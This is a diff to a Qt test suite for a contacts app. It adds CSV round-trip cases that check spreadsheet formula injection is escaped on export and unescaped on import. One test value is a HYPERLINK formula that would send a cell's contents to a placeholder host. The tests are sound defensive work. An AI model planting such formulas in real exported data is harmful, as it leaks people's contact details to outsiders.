@@ -303,6 +303,12 @@ void tst_Contatos::ida_e_volta()
         { u'Z', 1, 1, QStringLiteral("Zoë Ñúñez"), QStringLiteral("œ ‰ „") },
         { u'W', 1, 1, QStringLiteral("Wanda"), QStringLiteral("1") },
         { u'Y', 1, 1, QStringLiteral("yuri"), QStringLiteral("2") },
+        // What a spreadsheet would evaluate, marked in the CSV and unmarked on the way back.
+        { u'F', 1, 1, QStringLiteral("Fórmula"),
+            QStringLiteral("=HYPERLINK(\"http://x.invalid/?x=\"&A2;\"ligar\")") },
+        { u'F', 1, 2, QStringLiteral("Fábio"), QStringLiteral("'=1+1") },
+        { u'F', 1, 3, QStringLiteral("Flávia"), QStringLiteral("+1+1") },
+        { u'F', 1, 4, QStringLiteral("Fred"), QStringLiteral("@-Ana-") },
     };
     QVERIFY(!Cria_Armazenamento());
     QVERIFY(Grava_Agenda(agenda));
@@ -333,7 +339,7 @@ void tst_Contatos::ida_e_volta()
     Define_Pasta_Programa(outra.path());
     const Execucao importacao = Executa(Importa_Contatos, arquivo);
     QCOMPARE(importacao.erros, QString());
-    QCOMPARE(importacao.saida, QStringLiteral("11 importados, 0 já existentes, 0 não importados\n"));
+    QCOMPARE(importacao.saida, QStringLiteral("15 importados, 0 já existentes, 0 não importados\n"));
     QCOMPARE(importacao.status, 0);
     const QString diferenca = Diferenca_Agenda(agenda);
     QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
@@ -547,6 +553,9 @@ void tst_Contatos::le_csv_data()
         << QByteArray("Nome,Telefone\r\nAna,'=1+1\r\n'-Bia-,'+55 11\r\nCid,''=x\r\nDavi,'abc\r\n")
         << QStringList { QStringLiteral("Ana | =1+1"), QStringLiteral("-Bia- | +55 11"),
                QStringLiteral("Cid | '=x"), QStringLiteral("Davi | 'abc") };
+    QTest::newRow("linha só com colunas que não são lidas: sem nome, não em branco")
+        << QByteArray("Nome,Telefone,E-mail\r\n  ,,\r\n,, ana@x.invalid\r\n")
+        << QStringList { QStringLiteral("[sem nome] 3") };
     QTest::newRow("colunas a mais e a menos numa linha")
         << QByteArray("Nome,Telefone,Letra\r\nAna\r\nBia,2,B,x,y,z\r\n")
         << QStringList { QStringLiteral("Ana | "), QStringLiteral("Bia | 2") };
